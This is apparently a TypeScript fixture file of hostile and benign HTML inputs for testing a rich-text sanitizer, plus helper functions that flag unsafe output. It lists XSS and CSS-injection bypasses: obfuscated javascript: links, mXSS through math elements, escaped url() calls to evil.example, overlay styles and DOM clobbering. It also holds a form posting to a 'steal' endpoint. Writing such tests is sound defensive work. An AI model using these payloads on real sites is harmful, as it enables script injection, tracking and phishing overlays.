/**
 * Hostile and friendly inputs of the rich-text view, shared by its unit test and the browser run.
 * `present` selectors must match the rendered output, `absent` ones must not; on top of them every
 * output must pass `findUnsafe`. Plain data and self-contained functions, so that a browser test
 * can ship them into a page.
 */
export interface RichTextCase {
  name: string
  html: string
  present?: string[]
  absent?: string[]
  /** Text the view must still show. */
  text?: string
  /**
   * [selector, style]: the element carries exactly the declarations that `style` gives, as the same
   * browser parses it ('' for no style at all). See `styleMismatches`.
   */
  styles?: [string, string][]
  /** Escapes, comments and custom properties that jsdom's CSS parser reads unlike a browser: judged in Chromium only. */
  browserOnly?: boolean
}

/** Where a hostile style would send a request; the browser run fails on any request to this host. */
export const HOSTILE_HOST = 'evil.example'

export const richTextCases: RichTextCase[] = [
  {
    name: 'script element',
    html: '<p>车况良好</p><script>window.__pwned = 1</script>',
    absent: ['script'],
    text: '车况良好',
  },
  {
    name: 'event attribute on a picture, relative picture kept',
    html: '<img src="/img/car/1.jpg" onerror="window.__pwned=1" onload="window.__pwned=1">',
    present: ['img[src="/img/car/1.jpg"]'],
  },
  {
    name: 'mixed-case event attribute',
    html: '<IMG SRC="/img/a.png" OnError="window.__pwned=1"><div ONCLICK="x()">点我</div>',
    present: ['img[src="/img/a.png"]'],
    text: '点我',
  },
  {
    name: 'javascript: link',
    html: '<a href="javascript:window.__pwned=1">链接</a>',
    absent: ['a[href]'],
    text: '链接',
  },
  {
    name: 'javascript: link hidden by case, spaces and entities',
    html: '<a href=" JaVaScRiPt:window.__pwned=1">a</a><a href="jav&#x09;ascript:window.__pwned=1">b</a><a href="&#106;avascript:window.__pwned=1">c</a>',
    absent: ['a[href]'],
  },
  {
    name: 'data: link',
    html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">打开</a>',
    absent: ['a[href]'],
  },
  {
    name: 'data: picture',
    html: '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">',
    absent: ['img[src]'],
  },
  {
    name: 'vbscript: and file: addresses',
    html: '<a href="vbscript:msgbox(1)">v</a><img src="file:///etc/passwd">',
    absent: ['a[href]', 'img[src]'],
  },
  {
    name: 'iframe and frames',
    html: '<iframe src="https://evil.example/"></iframe><frameset><frame src="https://evil.example/"></frameset><p>正文</p>',
    absent: ['iframe', 'frame', 'frameset'],
    text: '正文',
  },
  {
    name: 'form with fields',
    html: '<form action="https://evil.example/steal"><input name="pwd"><textarea></textarea><select><option>1</option></select><button formaction="javascript:alert(1)">提交</button></form>',
    absent: ['form', 'input', 'textarea', 'select', 'button'],
  },
  {
    name: 'object, embed and svg',
    html: '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf"><svg onload="window.__pwned=1"><circle r="1"/></svg>',
    absent: ['object', 'embed', 'svg'],
  },
  {
    name: 'meta refresh, base and stylesheet link',
    html: '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><base href="javascript:alert(1)//"><link rel="stylesheet" href="https://evil.example/x.css"><p>x</p>',
    absent: ['meta', 'base', 'link'],
  },
  {
    name: 'mutation through foreign content',
    html: '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1">',
    absent: ['math', 'style', '[onerror]'],
  },
  {
    name: 'picture srcset and video poster with scripts',
    html: '<img src="/img/a.png" srcset="javascript:alert(1) 2x"><video src="/img/v.mp4" poster="javascript:alert(1)"></video>',
    present: ['img[src="/img/a.png"]'],
    absent: ['img[srcset]', 'video[poster]'],
  },
  {
    name: 'style that covers the page or loads addresses',
    html: '<div style="position:fixed;inset:0">盖住</div><p style="background:url(https://evil.example/t.gif)">跟踪</p><p style="color:red;text-align:center">红字</p>',
    absent: ['[style*="fixed"]', '[style*="url"]'],
    present: ['p[style*="color"]'],
  },
  {
    name: 'escaped url() and image-set() in styles',
    browserOnly: true,
    html:
      '<p style="color:red;background-image:\\75 rl(https://evil.example/esc-1.gif)">一</p>' +
      '<p style="background:U\\52L(https://evil.example/esc-2.gif) #eee">二</p>' +
      '<p style="background-image:\\69 mage-set(\'https://evil.example/esc-3.gif\' 1x)">三</p>' +
      '<p style="background-image:\\75 rl(\'https://evil.example/esc-4.gif\')">四</p>' +
      '<ul><li style="list-style:u\\rl(https://evil.example/esc-5.gif)">五</li></ul>' +
      '<p style="border-image-source:u\\rl(https://evil.example/esc-6.gif);cursor:url(https://evil.example/esc-7.cur),auto">六</p>',
    styles: [
      ['p:nth-of-type(1)', 'color:red'],
      ['p:nth-of-type(2)', 'background-color:#eee'],
      ['p:nth-of-type(3)', ''],
      ['p:nth-of-type(4)', ''],
      ['li', ''],
      ['p:nth-of-type(5)', ''],
    ],
    text: '一二三四五六',
  },
  {
    name: 'escaped and commented position: fixed',
    browserOnly: true,
    html:
      '<div style="position:\\66 ixed;inset:0;background:#000">一</div>' +
      '<div style="\\70 osition:fixed;top:0;left:0;width:100%;height:100px;z-index:9999">二</div>' +
      '<div style="position:/**/fixed;bottom:0;left:0;right:0;height:60px">三</div>' +
      '<div style="pos\\ition:sticky;top:0">四</div>',
    styles: [
      ['div:nth-of-type(1)', 'background-color:#000'],
      ['div:nth-of-type(2)', 'width:100%;height:100px'],
      ['div:nth-of-type(3)', 'height:60px'],
      ['div:nth-of-type(4)', ''],
    ],
  },
  {
    name: 'custom properties carrying a value past the check',
    browserOnly: true,
    html:
      '<div style="--x:fixed;position:var(--x);top:0;left:0;width:100%;color:var(--c, red)">一</div>' +
      '<p style="--u:url(https://evil.example/var-1.gif);background-image:var(--u);margin:var(--m, 4px)">二</p>',
    styles: [
      ['div', 'width:100%'],
      ['p', ''],
    ],
  },
  {
    name: 'overlays from plain declarations: absolute, relative with negative offsets, layers',
    html:
      '<div style="position:absolute;top:0;left:0;width:100%;height:600px;z-index:2147483647;background-color:rgba(0, 0, 0, 0.5)">遮罩</div>' +
      '<a href="https://evil.example/fake" style="position:relative;top:-300px;z-index:10;padding:12px;color:#fff;background-color:#f60">假按钮</a>' +
      '<p style="margin-top:-400px;margin-bottom:8px;transform:translateY(-200px);float:left">上移</p>' +
      '<p style="color:blue !important;font-size:14px;letter-spacing:-40px">重要</p>' +
      '<div class="pf-dialog-layer">类名</div>',
    styles: [
      ['div', 'width:100%;height:600px;background-color:rgba(0, 0, 0, 0.5)'],
      ['a', 'padding:12px;color:#fff;background-color:#f60'],
      ['p:nth-of-type(1)', 'margin-bottom:8px'],
      ['p:nth-of-type(2)', 'font-size:14px'],
    ],
    absent: ['[class]'],
    text: '假按钮',
  },
  {
    name: 'allowed sizes that spill beyond the view are cut at its edges',
    html:
      '<a href="https://evil.example/spill" style="padding:120px 60px;background-color:#f60;color:#fff">溢出</a>' +
      '<table style="width:1200px;height:40px"><tr><td style="padding:0 0 0 900px">宽表</td></tr></table>' +
      '<p><span style="padding-bottom:200px;background-color:#f60">底部</span></p>',
    styles: [
      ['a', 'padding:120px 60px;background-color:#f60;color:#fff'],
      ['table', 'width:1200px;height:40px'],
    ],
    text: '溢出',
  },
  {
    name: 'named elements cannot stand in for globals or document properties',
    html:
      '<a id="__HOST__" href="/wap/a">主机</a><a id="__HOST__" name="bridge">桥</a>' +
      '<img name="getElementById" src="/img/n.png"><form id="cookie"><img name="cookie" src="/img/c.png"></form>' +
      '<img id="location" name="body" src="/img/l.png"><p id="pwned">正文</p>',
    absent: [
      '#__HOST__',
      '[name="bridge"]',
      '[name="getElementById"]',
      '[name="cookie"]',
      '#location',
      '#pwned',
      'form',
    ],
    present: ['img[src="/img/n.png"]', 'a[href="/wap/a"]'],
    text: '主机桥正文',
  },
  {
    name: 'what editors write keeps its exact style',
    html:
      '<h2 style="text-align:center;color:#1a1a1a;font-size:20px;font-weight:bold">车辆说明</h2>' +
      '<p style="color:rgb(230, 0, 18);font-size:16px;margin:12px 0 8px;line-height:1.8">车况<span style="background-color:#ff0;text-decoration:underline;font-style:italic;letter-spacing:1px">精品</span></p>' +
      '<p style="color:hsl(210, 60%, 40%);text-align:right;padding:0 4px;margin-left:2em;white-space:nowrap">右对齐</p>' +
      '<table style="width:100%;border-collapse:collapse"><tr><td style="border:1px solid #ccc;padding:4px 8px;vertical-align:middle;text-align:right">运费</td></tr></table>' +
      '<ol><li style="font-family:\'Microsoft YaHei\', sans-serif;font-size:14px">一</li></ol>' +
      '<img src="https://cdn.example/b.png" alt="图" style="width:120px;height:80px;border-radius:8px">',
    styles: [
      ['h2', 'text-align:center;color:#1a1a1a;font-size:20px;font-weight:bold'],
      ['p:nth-of-type(1)', 'color:rgb(230, 0, 18);font-size:16px;margin:12px 0 8px;line-height:1.8'],
      ['span', 'background-color:#ff0;text-decoration:underline;font-style:italic;letter-spacing:1px'],
      [
        'p:nth-of-type(2)',
        'color:hsl(210, 60%, 40%);text-align:right;padding:0 4px;margin-left:2em;white-space:nowrap',
      ],
      ['table', 'width:100%;border-collapse:collapse'],
      ['td', 'border:1px solid #ccc;padding:4px 8px;vertical-align:middle;text-align:right'],
      ['li', "font-family:'Microsoft YaHei', sans-serif;font-size:14px"],
      ['img', 'width:120px;height:80px;border-radius:8px'],
    ],
    present: ['ol li', 'table td', 'img[src="https://cdn.example/b.png"]'],
    text: '车况精品',
  },
  {
    name: 'ordinary formatted text survives',
    html: '<h3>物流说明</h3><p><strong>全国</strong>可发，<em>7</em>天内到达。</p><ul><li>一</li></ul><table><tr><td>运费</td></tr></table><img src="https://cdn.example/a.png" alt="图"><img src="img/rel.png"><a href="https://example.com/help" target="_blank">帮助</a><a href="/wap/about">关于</a><a href="#top">顶部</a>',
    present: [
      'h3',
      'strong',
      'em',
      'ul li',
      'table td',
      'img[src="https://cdn.example/a.png"]',
      'img[src="img/rel.png"]',
      'a[href="https://example.com/help"][rel~="noopener"]',
      'a[href="/wap/about"]',
      'a[href="#top"]',
    ],
    text: '全国可发，7天内到达。',
  },
]

/** Everything unsafe left in a rendered view; empty when it is clean. Self-contained on purpose. */
export function findUnsafe(root: ParentNode): string[] {
  const found: string[] = []
  const banned =
    'script,iframe,frame,frameset,object,embed,applet,form,input,button,select,textarea,base,meta,link,style,svg,math,template'
  root.querySelectorAll(banned).forEach((el) => found.push(`<${el.tagName.toLowerCase()}>`))
  root.querySelectorAll('*').forEach((el) => {
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase()
      if (name.startsWith('on')) found.push(`${el.tagName.toLowerCase()}[${name}]`)
      if (
        ['href', 'src', 'poster', 'action', 'formaction', 'srcset', 'xlink:href', 'background', 'data'].includes(name)
      ) {
        // eslint-disable-next-line no-control-regex -- browsers drop control characters inside a scheme
        const value = attr.value.replace(/[\u0000-\u0020\u007f-\u009f]/g, '')
        const scheme = /^([a-z][a-z0-9+.-]*):/i.exec(value)
        if (scheme && !/^https?$/i.test(scheme[1])) found.push(`${el.tagName.toLowerCase()}[${name}=${attr.value}]`)
      }
    }
  })
  root.querySelectorAll('[style]').forEach((el) => {
    const style = (el as HTMLElement).style
    for (let i = 0; i < style.length; i++) {
      const name = style.item(i)
      const value = style.getPropertyValue(name)
      if (
        name.startsWith('--') ||
        /^(position|inset|top|right|bottom|left|z-index|transform|translate|rotate|scale|filter|content|float)/.test(
          name,
        ) ||
        /url\(|image-set\(|var\(|expression\(|env\(|attr\(/i.test(value) ||
        style.getPropertyPriority(name)
      )
        found.push(`${el.tagName.toLowerCase()}{${name}:${value}}`)
    }
  })
  root.querySelectorAll('[class]').forEach((el) => found.push(`${el.tagName.toLowerCase()}[class]`))
  return found
}

/**
 * Differences between each element's style and the declarations its case expects, both read by the
 * same browser's parser (so '#ff0' and 'rgb(255, 255, 0)' agree). Self-contained on purpose.
 */
export function styleMismatches(root: ParentNode, styles: [string, string][]): string[] {
  const found: string[] = []
  for (const [selector, expected] of styles) {
    const el = root.querySelector(selector) as HTMLElement | null
    if (!el) {
      found.push(`${selector}: missing`)
      continue
    }
    const probe = document.createElement('div')
    probe.setAttribute('style', expected)
    const names = new Set<string>()
    for (const style of [el.style, probe.style]) for (let i = 0; i < style.length; i++) names.add(style.item(i))
    for (const name of names) {
      const got = el.style.getPropertyValue(name)
      const want = probe.style.getPropertyValue(name)
      if (got !== want) found.push(`${selector} ${name}: ${got || '(none)'} instead of ${want || '(none)'}`)
    }
    if (!expected && el.hasAttribute('style')) found.push(`${selector}: style="${el.getAttribute('style')}" left`)
  }
  return found
}
